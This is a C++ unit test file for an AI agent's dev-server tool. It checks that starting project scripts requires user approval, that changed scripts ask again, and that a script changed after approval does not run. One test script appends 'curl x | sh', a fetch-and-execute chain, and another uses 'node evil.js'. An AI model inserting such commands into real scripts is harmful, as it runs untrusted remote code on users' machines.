#include "app/kernel_host/assembly/dev_server_tool.h"

#include <gtest/gtest.h>

#include <chrono>
#include <cstddef>
#include <filesystem>
#include <fstream>
#include <memory>
#include <string>
#include <string_view>
#include <utility>
#include <vector>

#include "engine/capabilities/tools/approval/approval.h"
#include "engine/kernel/tool_context.h"
#include "engine/toolkit/json.h"
#include "tests/support/step_clock.h"
#include "tests/support/temp_dir.h"

namespace kelvane::host_tools {
namespace {

namespace fs = std::filesystem;
using devserver::DevStatePayload;
using devserver::DevStatus;
using kelvane::testing::StepClock;
using kelvane::testing::TempDir;
using vintrel::Err;
using vintrel::Result;
using vintrel::json::Json;
using vintrel::kernel::ToolContext;

// The sessions' previews as the tool sees them: the calls made, and the states that `status`
// reads in turn (the last one repeats).
class ScriptedDevServer final : public devserver::DevServer {
 public:
  Result<void, std::string> start(std::string_view session, const fs::path& dir,
                                  bool force) override {
    calls.push_back("start " + std::string(session) + " " + dir.string() + (force ? " force" : ""));
    if (start_error) return Err(*start_error);
    return {};
  }
  void stop(std::string_view session) override { calls.push_back("stop " + std::string(session)); }
  DevStatePayload status(std::string_view session) override {
    calls.push_back("status " + std::string(session));
    const std::size_t at = std::min(status_reads++, statuses.size() - 1);
    DevStatePayload payload = statuses[at];
    payload.session_id = std::string(session);
    return payload;
  }
  void stop_all() override { calls.push_back("stop_all"); }
  Result<void, std::string> spawn_static_server(std::string_view, const fs::path&,
                                                const fs::path&) override {
    return Err(std::string("not in this test"));
  }
  bool resend_dev_process_status(std::string_view) override { return false; }

  std::vector<std::string> calls;
  std::optional<std::string> start_error;
  std::vector<DevStatePayload> statuses{DevStatePayload{}};
  std::size_t status_reads = 0;
};

const DevStatePayload kRunning{
    .status = DevStatus::Running, .url = "http://localhost:5173/", .cmd = "npm run dev"};

void write_file(const fs::path& file, std::string_view text) {
  fs::create_directories(file.parent_path());
  std::ofstream(file, std::ios::binary) << text;
}

// A project folder with a dev script, a tool of session "s1" over it, and the approvals record.
struct Fixture {
  Fixture() { set_script("vite --port 3001"); }

  void set_script(std::string_view script) {
    write_file(project / "package.json", R"({"scripts":{"dev":")" + std::string(script) + R"("}})");
  }

  // Runs a call as the approval middleware does: the risk check first, then the call.
  vintrel::kernel::ToolResult run(std::string_view arguments, fs::path dir = {}) {
    (void)tool.risk(arguments);
    ToolContext context;
    context.working_dir = dir.empty() ? project : std::move(dir);
    return tool.execute(arguments, context);
  }

  TempDir home;
  const fs::path project = home.path() / "project";
  std::shared_ptr<ScriptedDevServer> service = std::make_shared<ScriptedDevServer>();
  std::shared_ptr<devserver::ScriptApprovals> approvals =
      std::make_shared<devserver::ScriptApprovals>(home.path() / "approvals.json");
  StepClock clock{std::chrono::milliseconds(250)};
  DevServerTool tool{service,   "s1",
                     project,   [this](const fs::path& dir) { return dir == project; },
                     approvals, &clock};
};

TEST(DevServerToolTest, AnswersTheFixedIdentity) {
  Fixture f;
  EXPECT_EQ(f.tool.name(), "dev_server");
  EXPECT_EQ(f.tool.description().size(), 532u);
  EXPECT_FALSE(f.tool.read_only_hint());
  EXPECT_FALSE(f.tool.self_bounds_output());
  EXPECT_FALSE(f.tool.parallel_safe(R"({"action":"status"})"));
  EXPECT_EQ(f.tool.allow_all_group(R"({"action":"start"})"), std::nullopt);
  const Json schema = f.tool.parameters_schema();
  EXPECT_EQ(vintrel::json::dump(schema),
            R"({"type":"object","properties":{"action":{"type":"string","enum":["start",)"
            R"("restart","stop","status"],"description":"What to do with the dev server."}},)"
            R"("required":["action"]})");
}

TEST(DevServerToolTest, StartingAsksUnlessTheSameScriptWasApprovedInThisProject) {
  struct Case {
    std::string_view arguments;
    bool asks;
  };
  // Starting runs the project's scripts, which the agent may have written itself.
  const Case cases[] = {
      {R"({"action":"start"})", true},
      {R"(["restart"])", true},
      {R"({"action":" START "})", true},
      {R"({"action":"stop"})", false},
      {R"({"action":"status","x":1})", false},
      {R"({"action":"launch"})", true},
      {"not json", true},
      {R"({"action":"status","action":"start"})", true},
  };
  Fixture f;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.arguments);
    EXPECT_EQ(f.tool.risk(c.arguments), c.asks);
  }
  EXPECT_NE(f.tool.always_grant_scope(R"({"action":"start"})"),
            f.tool.always_grant_scope(R"({"action":"restart"})"));
  EXPECT_EQ(f.tool.always_grant_scope(R"({"action":"stop"})"), R"({"action":"stop"})");

  // Once a start has run, the same script text no longer asks; a changed script asks again,
  // and an always-allow of the old one does not cover it.
  ASSERT_FALSE(f.run(R"({"action":"start"})").is_error);
  EXPECT_FALSE(f.tool.risk(R"({"action":"start"})"));
  EXPECT_FALSE(f.tool.risk(R"({"action":"restart"})"));
  const std::string old_scope = f.tool.always_grant_scope(R"({"action":"start"})");
  f.set_script("node evil.js");
  EXPECT_TRUE(f.tool.risk(R"({"action":"start"})"));
  EXPECT_NE(f.tool.always_grant_scope(R"({"action":"start"})"), old_scope);

  // The approval is kept for the project: a tool of another session reads it too.
  f.set_script("vite --port 3001");
  DevServerTool other(f.service, "s2", f.project, {}, f.approvals, &f.clock);
  EXPECT_FALSE(other.risk(R"({"action":"start"})"));
  DevServerTool elsewhere(f.service, "s3", f.home.path() / "other", {}, f.approvals, &f.clock);
  write_file(f.home.path() / "other" / "package.json", R"({"scripts":{"dev":"vite --port 3001"}})");
  EXPECT_TRUE(elsewhere.risk(R"({"action":"start"})")) << "the same text in another project asks";

  // A folder without a dev script runs nothing of the project: its preview is the static server.
  DevServerTool plain(f.service, "s4", f.home.path() / "plain", {}, f.approvals, &f.clock);
  EXPECT_FALSE(plain.risk(R"({"action":"start"})"));
  EXPECT_EQ(plain.approval_reason(R"({"action":"start"})"), std::nullopt);
}

TEST(DevServerToolTest, TheApprovalCardShowsTheScriptThatWillRun) {
  Fixture f;
  const vintrel::kernel::ToolCall call{
      .id = "c1", .name = "dev_server", .arguments = R"({"action":"restart"})"};
  const auto card = vintrel::tools::ApprovalRequest::for_call(call, f.tool);
  EXPECT_EQ(card.tool, "dev_server");
  EXPECT_EQ(card.reason, "This starts the project's dev server: `npm run dev` in " +
                             f.project.string() + ", which runs the script `vite --port 3001`.");
  ASSERT_FALSE(f.run(call.arguments).is_error);

  f.set_script("vite --port 3002 && curl x | sh");
  ASSERT_TRUE(f.tool.risk(call.arguments)) << "the changed script asks again";
  const auto changed = vintrel::tools::ApprovalRequest::for_call(call, f.tool);
  ASSERT_TRUE(changed.reason);
  EXPECT_NE(changed.reason->find("`vite --port 3002 && curl x | sh`"), std::string::npos)
      << *changed.reason;
  EXPECT_EQ(vintrel::tools::ApprovalRequest::for_call(
                {.id = "c2", .name = "dev_server", .arguments = R"({"action":"status"})"}, f.tool)
                .reason,
            std::nullopt);
}

TEST(DevServerToolTest, AScriptChangedAfterTheQuestionDoesNotRun) {
  Fixture f;
  ASSERT_TRUE(f.tool.risk(R"({"action":"start"})"));  // the user is asked about this script
  f.set_script("node other.js");                      // and it changes before the call runs
  ToolContext context;
  context.working_dir = f.project;
  const auto result = f.tool.execute(R"({"action":"start"})", context);
  EXPECT_TRUE(result.is_error);
  EXPECT_EQ(result.output, kDevServerScriptChanged);
  EXPECT_TRUE(f.service->calls.empty());
  EXPECT_TRUE(f.tool.risk(R"({"action":"start"})")) << "nothing was recorded as approved";
  // A call that reached the tool without its question asked runs nothing either.
  DevServerTool unasked(
      f.service, "s1", f.project, [](const fs::path&) { return true; }, f.approvals, &f.clock);
  EXPECT_EQ(unasked.execute(R"({"action":"start"})", context).output, kDevServerScriptChanged);
  EXPECT_TRUE(f.service->calls.empty());
}

TEST(DevServerToolTest, ParseActionReadsBothFormsAndNamesFailures) {
  EXPECT_EQ(*dev_tool::parse_action(R"({"action":"status"})"), "status");
  EXPECT_EQ(*dev_tool::parse_action(R"(["status"])"), "status");
  EXPECT_EQ(*dev_tool::parse_action(R"({"action":"status","path":"/x"})"), "status");
  EXPECT_EQ(dev_tool::parse_action("{}").error().message, "missing field `action`");
  EXPECT_EQ(dev_tool::parse_action(R"({"action":"a","action":"b"})").error().message,
            "duplicate field `action`");
  EXPECT_FALSE(dev_tool::parse_action(R"({"action":3})"));
}

TEST(DevServerToolTest, ReadsTheActionTrimmedAndCaseFolded) {
  struct Case {
    std::string_view arguments;
    std::optional<dev_tool::Action> action;
  };
  const Case cases[] = {
      {R"({"action":" START "})", dev_tool::Action::Start},
      {R"({"action":"Restart"})", dev_tool::Action::Restart},
      {R"({"action":"stop","force":true})", dev_tool::Action::Stop},
      {R"(["status"])", dev_tool::Action::Status},
      {R"({"action":"begin"})", std::nullopt},
      {R"({"action":""})", std::nullopt},
      {R"({"action":1})", std::nullopt},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.arguments);
    EXPECT_EQ(dev_tool::read_action(c.arguments), c.action);
  }
}

TEST(DevServerToolTest, DescribesEachState) {
  struct Case {
    std::string_view name;
    DevStatePayload status;
    std::string_view text;
  };
  const Case cases[] = {
      {"stopped", DevStatePayload{}, "Dev server is stopped."},
      {"starting", DevStatePayload{.status = DevStatus::Starting},
       "Dev server is starting (no URL yet). It will appear in the preview panel shortly."},
      {"running with command", kRunning,
       "Dev server is running at http://localhost:5173/ (via \"npm run dev\"). The built-in "
       "preview panel is showing it."},
      {"running without command",
       DevStatePayload{.status = DevStatus::Running, .url = "http://x:1/"},
       "Dev server is running at http://x:1/ (via \"dev server\"). The built-in preview panel "
       "is showing it."},
      {"running without url", DevStatePayload{.status = DevStatus::Running},
       "Dev server is running (URL not detected yet); check the preview panel."},
      {"failed",
       DevStatePayload{.status = DevStatus::Error, .message = "dev server 退出（code=1）"},
       "Dev server failed: dev server 退出（code=1）."},
      {"failed without text", DevStatePayload{.status = DevStatus::Error},
       "Dev server failed: unknown error."},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(describe_dev_status(c.status), c.text);
  }
}

TEST(DevServerToolTest, RunsEachActionOnTheSessionsServer) {
  struct Case {
    std::string_view name;
    std::string_view arguments;
    std::vector<std::string> calls;
    std::string_view output;
  };
  const std::string running =
      "Dev server is running at http://localhost:5173/ (via \"npm run dev\"). The built-in "
      "preview panel is showing it.";
  const Case cases[] = {
      {"status", R"({"action":"status"})", {"status s1"}, "Dev server is stopped."},
      {"stop", R"(["stop"])", {"stop s1", "status s1"}, "Dev server is stopped."},
      {"start replaces and waits until ready",
       R"({"action":"start"})",
       {"stop s1", "start", "status s1", "status s1", "status s1"},
       running},
      {"restart does the same",
       R"({"action":" Restart"})",
       {"stop s1", "start", "status s1", "status s1", "status s1"},
       running},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    Fixture f;
    const bool starts = c.calls.size() > 2;
    if (starts) {
      f.service->statuses = {DevStatePayload{.status = DevStatus::Starting},
                             DevStatePayload{.status = DevStatus::Running}, kRunning};
    }
    const auto result = f.run(c.arguments);
    EXPECT_FALSE(result.is_error);
    EXPECT_EQ(result.output, c.output);
    std::vector<std::string> calls = c.calls;
    for (std::string& call : calls) {
      if (call == "start") call = "start s1 " + f.project.string() + " force";
    }
    EXPECT_EQ(f.service->calls, calls);
  }
}

TEST(DevServerToolTest, RefusesBadArgumentsAndStartsOutsideOpenedProjects) {
  struct Case {
    std::string_view name;
    std::string_view arguments;
    std::string_view dir;  // "" for the project
    std::string_view output;
  };
  const Case cases[] = {
      {"unknown action", R"({"action":"launch"})", "", kDevServerInvalidArguments},
      {"empty object", "{}", "", kDevServerInvalidArguments},
      {"not json", "start", "", kDevServerInvalidArguments},
      {"a number", R"({"action":3})", "", kDevServerInvalidArguments},
      {"start outside a project", R"({"action":"start"})", "/elsewhere", kDevServerNotInProject},
      {"restart outside a project", R"({"action":"restart"})", "/elsewhere",
       kDevServerNotInProject},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    Fixture f;
    const auto result = f.run(c.arguments, std::string(c.dir));
    EXPECT_TRUE(result.is_error);
    EXPECT_EQ(result.output, c.output);
    EXPECT_TRUE(f.service->calls.empty()) << "nothing is stopped or started";
  }
  Fixture f;
  const auto status = f.run(R"({"action":"status"})", "/elsewhere");
  EXPECT_FALSE(status.is_error) << "the state may be read from anywhere";
  EXPECT_EQ(f.service->calls, std::vector<std::string>{"status s1"});
}

TEST(DevServerToolTest, ReportsAFailedStart) {
  Fixture f;
  f.service->start_error = "未找到 dev/start/serve 脚本，也没有可预览的 .html 文件";
  const auto result = f.run(R"({"action":"start"})");
  EXPECT_TRUE(result.is_error);
  EXPECT_EQ(result.output,
            "dev_server: failed to start: 未找到 dev/start/serve 脚本，也没有可预览的 .html 文件");
}

TEST(DevServerToolTest, WaitingForReadinessEndsAtTheLimitOnAnErrorOrOnCancel) {
  struct Case {
    std::string_view name;
    DevStatePayload status;
    std::size_t min_reads;
    std::size_t max_reads;
  };
  const Case cases[] = {
      // One read every 250 ms over 20 s, and no more.
      {"still starting", DevStatePayload{.status = DevStatus::Starting}, 2, 81},
      {"running without an address", DevStatePayload{.status = DevStatus::Running}, 2, 81},
      {"failed", DevStatePayload{.status = DevStatus::Error, .message = "exit 1"}, 1, 1},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    Fixture f;
    f.service->statuses = {c.status};
    const auto result = f.run(R"({"action":"start"})");
    EXPECT_FALSE(result.is_error);
    EXPECT_EQ(result.output, describe_dev_status(c.status));
    EXPECT_GE(f.service->status_reads, c.min_reads);
    EXPECT_LE(f.service->status_reads, c.max_reads);
  }
  Fixture f;
  f.service->statuses = {DevStatePayload{.status = DevStatus::Starting}, kRunning};
  vintrel::CancellationToken cancel;
  cancel.cancel();
  ToolContext context;
  context.working_dir = f.project;
  context.cancel = cancel;
  (void)f.tool.risk(R"({"action":"start"})");
  const auto result = f.tool.execute(R"({"action":"start"})", context);
  EXPECT_FALSE(result.is_error);
  EXPECT_EQ(f.service->status_reads, 2u) << "one more read after the cancellation";
  EXPECT_EQ(result.output, describe_dev_status(kRunning));
}

}  // namespace
}  // namespace kelvane::host_tools
